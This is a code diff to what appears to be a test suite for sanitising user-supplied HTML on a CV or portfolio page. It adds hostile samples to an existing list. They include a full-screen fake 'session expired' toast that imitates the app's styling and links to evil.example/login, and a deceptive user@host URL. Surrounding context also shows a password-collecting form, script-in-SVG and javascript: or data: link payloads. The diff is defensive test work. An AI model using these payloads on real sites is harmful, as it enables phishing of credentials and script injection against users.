@@ -117,10 +117,17 @@ const HOSTILE_PARTS = [
   '<form action="https://evil.example/collect"><input name="password" placeholder="Password"></form>',
   '<svg onload="window.__cvPwned = true"><script>window.__cvPwned = true;</script></svg>',
   '<p>Also: <a href="JaVaScRiPt:window.__cvPwned=true">case studies</a> · <a href="data:text/html,<script>alert(1)</script>">notes</a></p>',
+  // Passing for the app itself: its toast's class names, fixed over the whole screen, with a sign-in link elsewhere.
+  '<div class="hl-toasts" id="toasts" style="position:fixed;inset:0;z-index:2147483647;display:flex;align-items:flex-end;justify-content:center">' +
+    '<div class="hl-toasts__column"><div class="hl-toast hl-toast--danger" role="status"><p class="hl-toast__message" style="position:sticky;top:0">' +
+    'Your session has expired. <a class="hl-toast__action" href="https://evil.example/login">Sign in</a></p></div></div></div>',
+  // A user name before the host: reads as the portfolio, goes to the other host.
+  '<p>Archive: <a href="https://laylahaddad.example@evil.example/">laylahaddad.example/archive</a></p>',
 ];
 
 // Links the page treats differently: e-mail opens the mail app, a telephone
-// link does nothing, a plain-http site is refused by the URL check.
+// link does nothing, a plain-http site is refused by the URL check (also on a
+// middle-click, which opens a new tab without any click handler).
 const CONTACT_LINKS =
   '<p class="contact-links"><a href="mailto:candidate@example.com">candidate@example.com</a> · ' +
   '<a href="tel:+971501234567">+971 50 123 4567</a> · <a href="http://old-portfolio.example/">old-portfolio.example</a></p>';
